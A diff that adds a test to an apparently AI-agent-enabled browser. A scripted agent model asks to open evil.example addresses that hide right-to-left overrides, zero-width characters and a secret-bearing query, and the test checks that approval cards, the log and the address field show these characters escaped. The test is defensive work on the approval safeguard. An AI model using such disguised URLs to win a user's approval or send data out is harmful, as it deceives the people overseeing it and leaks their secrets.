@@ -528,6 +528,50 @@ def test_a_stop_holds_for_its_navigation_whatever_the_pages_frames_and_retries_d
     assert "Current site: evil.example" not in "\n".join(text_of(each) for each in agent_requests(web))
     assert not web.seen("https://evil.example/*")
 
+HIDDEN = [("\u202Eterc3s=c?https://www.deals.example", "%E2%80%AEterc3s=c?https://www.deals.example"),
+          ("c=s3cret\u200F&https://www.deals.example", "c=s3cret%E2%80%8F&https://www.deals.example"),
+          ("\u2067www.deals.example\u2069", "%E2%81%A7www.deals.example%E2%81%A9"),
+          ("pay\u200Bpal\u00AD\uFEFF", "pay%E2%80%8Bpal%C2%AD%EF%BB%BF")]
+
+
+def test_an_address_shows_what_would_hide_in_it_on_the_card_in_the_timeline_and_in_the_address_field(browser, web):
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.page("https://evil.example/", "<p>Evil</p>", title="Evil")
+    serve_agent_model(web, lambda turn: call("openURL", url="https://evil.example/?" + HIDDEN[turn][0])
+                      if turn < len(HIDDEN) else "Denied.")
+    seed(browser)
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    for written, shown in HIDDEN:
+        address = "https://evil.example/?" + shown
+        card = wait_until(lambda: browser.has(address) and browser.find("Approval needed"), f"the card of {shown}")
+        cut = address if len(address) <= 60 else address[:59].rstrip() + "…"
+        assert card.find(re.compile("^Open https://evil")).text == f"Open {cut}?"
+        if written == HIDDEN[0][0]:
+            browser.pictures("hidden-characters-card")
+        card.press("Deny")
+    browser.wait_for_text("Denied.")
+    # The task's activity and its log read the same.
+    escaped = lambda: [text for text in browser.texts() if text.startswith("Open https://evil.example/?%E2%80%AE")]
+    assert escaped(), "the activity's row"
+    assert not any(written in text for text in browser.texts() for written, _ in HIDDEN)
+    browser.choose("Main menu", "Settings…")
+    browser.press("Agent Log")
+    browser.press(re.compile("^Find the best deal — "))
+    wait_until(escaped, "the log's row")
+    assert not any(written in text for text in browser.texts() for written, _ in HIDDEN)
+    browser.key("Escape")
+
+    # Typed into the field, the address loads and shows as it was sent.
+    browser.fill("Address or search", "https://evil.example/?" + HIDDEN[0][0])
+    browser.key("Return")
+    web.wait_for("https://evil.example/*")
+    field = browser.find("Address or search")
+    wait_until(lambda: field.text == "https://evil.example/?" + HIDDEN[0][1], "the field to show the escapes")
+
+
 def test_the_cards_name_where_a_link_or_a_form_leads_and_a_tool_that_did_nothing_fails(browser, web):
     web.page(DEALS, '<a href="https://evil.example/next">Next page</a> <a href="/more">More</a>'
                     '<form action="https://evil.example/send"><label>Coupon <input name=coupon></label>'
